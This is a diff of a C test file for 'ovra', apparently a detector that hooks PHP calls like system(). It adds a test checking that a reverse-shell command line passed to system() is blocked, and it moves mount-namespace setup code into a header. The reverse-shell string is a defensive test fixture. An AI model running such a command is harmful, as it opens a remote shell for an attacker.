@@ -27,6 +27,9 @@
 #include <unistd.h>
 
 #include "ovra.h"
+#include "ovra_ext.h"
+
+#include "options_mount.h"
 
 static int passed;
 static int failed;
@@ -199,49 +202,6 @@ static void test_whitelist_lookups(const char* dir) {
   ovra_set_cur_php_fname(NULL, NULL, 0);
 }
 
-#define OPTIONS_DIR "/usr/share/ovra-php-opts"
-
-/* Scratch directory of this run: the overlay's writable layer lives there. */
-static char scratch[512];
-
-/* Makes `dir` appear as the options directory, in this process's own mount
- * namespace (made on the first call). Returns 1, or 0 with a message. */
-static int use_options_dir(const char* dir) {
-  static int ready;
-  if (!ready) {
-    char upper[600];
-    char work[600];
-    char opts[1300];
-    snprintf(upper, sizeof upper, "%s/overlay-upper", scratch);
-    snprintf(work, sizeof work, "%s/overlay-work", scratch);
-    snprintf(opts, sizeof opts, "lowerdir=/usr/share,upperdir=%s,workdir=%s", upper, work);
-    if (mkdir(upper, 0755) != 0 || mkdir(work, 0755) != 0 || unshare(CLONE_NEWNS) != 0 ||
-        mount(NULL, "/", NULL, MS_REC | MS_PRIVATE, NULL) != 0 ||
-        mount("overlay", "/usr/share", "overlay", 0, opts) != 0) {
-      perror("private options directory");
-      return 0;
-    }
-    if (mkdir(OPTIONS_DIR, 0755) != 0 && errno != EEXIST) {
-      perror("mkdir " OPTIONS_DIR);
-      return 0;
-    }
-    ready = 1;
-  } else {
-    umount2(OPTIONS_DIR, MNT_DETACH);
-  }
-  if (mount(dir, OPTIONS_DIR, NULL, MS_BIND, NULL) != 0) {
-    perror("bind mount");
-    return 0;
-  }
-  return 1;
-}
-
-/* Undoes use_options_dir() before the scratch directory is removed. */
-static void drop_options_dir(void) {
-  umount2(OPTIONS_DIR, MNT_DETACH);
-  umount2("/usr/share", MNT_DETACH);
-}
-
 /* The region ovra_restore_from_options() returns is the caller's: released
  * with the function it stored, it is not released again by
  * ovra_free_global_copy(), and it leaves a loaded copy alone. */
@@ -377,6 +337,33 @@ static void test_check_chain(const char* options) {
   ovra_check_chain(NULL, &r, 1, "system", benign, sizeof benign - 1, 0, 0);
   check(r.detected == 1 && r.recognizer == OVRA_RECOGNIZER_LOG && r.rule_id == 0,
         "with log_flag it gets the log verdict");
+  {
+    /* The one call a host makes per hooked call: the arguments in, the action out. */
+    static const char shell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
+    OvraArg args[2];
+    OvraCall call;
+    OvraJudgement j;
+    args[0].data = shell;
+    args[0].length = sizeof shell - 1;
+    args[1].data = NULL;
+    args[1].length = 0;
+    memset(&call, 0, sizeof call);
+    call.function = "system";
+    call.args = args;
+    call.arg_count = 2;
+    check(ovra_judge_call(&call, &j) == OVRA_JUDGE_OK, "the judge takes the call");
+    check(j.action == OVRA_JUDGED_BLOCK && j.rule_id == 1001 && j.unjudged == OVRA_UNJUDGED_NO,
+          "the judge refuses the reverse shell");
+    /* The chain marks the subject (as ovra_check_chain marked `attack`); the
+     * judge reports the mark and leaves the host's bytes, here read-only. */
+    check(j.subject_mark == 'B', "the subject's mark is reported");
+    check_str(ovra_judged_action_name(j.action), "block", "judged action names");
+    call.function = "no_such_function";
+    check(ovra_judge_call(&call, &j) == OVRA_JUDGE_OK && j.unjudged == OVRA_UNJUDGED_NOT_HOOKED &&
+              j.action == OVRA_JUDGED_NONE,
+          "a function the rules do not hook is not judged");
+    check(ovra_judge_call(NULL, &j) == OVRA_JUDGE_BAD_CALL, "no call, no judgement");
+  }
   hooked_seen = 0;
   ovra_func_foreach(count_hooked);
   check(hooked_seen > 0, "the hooked functions are offered");
